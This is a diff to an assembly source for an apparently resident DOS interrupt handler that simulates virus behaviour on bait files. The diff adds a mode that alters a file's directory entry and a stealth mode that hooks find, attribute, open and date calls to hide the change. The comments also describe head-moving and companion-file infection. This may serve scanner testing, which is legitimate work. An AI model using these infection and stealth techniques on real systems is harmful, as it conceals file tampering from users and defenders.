@@ -40,14 +40,22 @@
 //                        bytes are left alone
 //   INFECTION_DATE       only the date and time: 1 January 1990, 12:00
 //   INFECTION_MOVE_HEAD  the first 16 bytes and the marker appended, the
-//                        head written over the first 16 (size +32); a file
-//                        that already ends with the marker is left alone
+//                        head written over the first 16 (size +32), the
+//                        date and time put back (AX=5701h); a file that
+//                        already ends with the marker is left alone
 //   INFECTION_COMPANION  the file left as it is; for one named .EXE, a new
 //                        file of its name with .COM beside it (AH=5Bh,
 //                        never over one that exists) holding the head, so
 //                        that a command of the bare name would run that
 //   INFECTION_SECONDS_62 only the time: its seconds set to 62 (31 units of
 //                        two seconds), the date, hour, minute and bytes kept
+//   INFECTION_ENTRY      only the directory entry, once: dated 1 January
+//                        1990, 12:00 (AX=5701h), then its archive bit
+//                        turned over (AX=4301h), or where DOS keeps both
+//                        (DOSBox 0.74) the same on the disk through the
+//                        BIOS (resident_entry_disk.inc); the attribute,
+//                        time and date DOS showed before are kept as the
+//                        file's view
 // EXE_ONLY, when defined: only a file that starts with "MZ" is infected.
 // STEALTH:
 //   STEALTH_NONE
@@ -57,6 +65,12 @@
 //                 INFECTION_MOVE_HEAD: reads (AH=3Fh) see the first 16
 //                 bytes as they were and end where the file used to end, a
 //                 seek from the end (AX=4202h) counts from there
+//   STEALTH_ENTRY for a BAIT file whose entry INFECTION_ENTRY changed: its
+//                 view is what find-first and find-next (AH=4Eh, 4Fh), the
+//                 FCB finds (AH=11h, 12h), get attributes (AX=4300h) and
+//                 the date of a handle opened by name (AX=5700h) answer; a
+//                 set of its attributes (AX=4301h) keeps the archive bit
+//                 turned over
 
 #define TRIGGER_EXEC 1
 #define TRIGGER_OPEN 2
@@ -76,9 +90,11 @@
 #define INFECTION_MOVE_HEAD 6
 #define INFECTION_COMPANION 7
 #define INFECTION_SECONDS_62 8
+#define INFECTION_ENTRY 9
 #define STEALTH_NONE 0
 #define STEALTH_SIZE 1
 #define STEALTH_READ 2
+#define STEALTH_ENTRY 3
 
 #ifndef STEALTH
 #define STEALTH STEALTH_NONE
@@ -162,6 +178,24 @@ handler:
   je onFcbFound
   cmpb $0x12, %ah
   je onFcbFound
+#endif
+#if STEALTH == STEALTH_ENTRY
+  cmpb $0x4E, %ah
+  je onFindEntry
+  cmpb $0x4F, %ah
+  je onFindEntry
+  cmpb $0x11, %ah
+  je onFcbEntry
+  cmpb $0x12, %ah
+  je onFcbEntry
+  cmpb $0x43, %ah
+  je onAttributes
+  cmpb $0x3D, %ah
+  je onOpenEntry
+  cmpb $0x3E, %ah
+  je onCloseEntry
+  cmpb $0x57, %ah
+  je onDateEntry
 #endif
 chain:
   ljmp *%cs:previousHandler
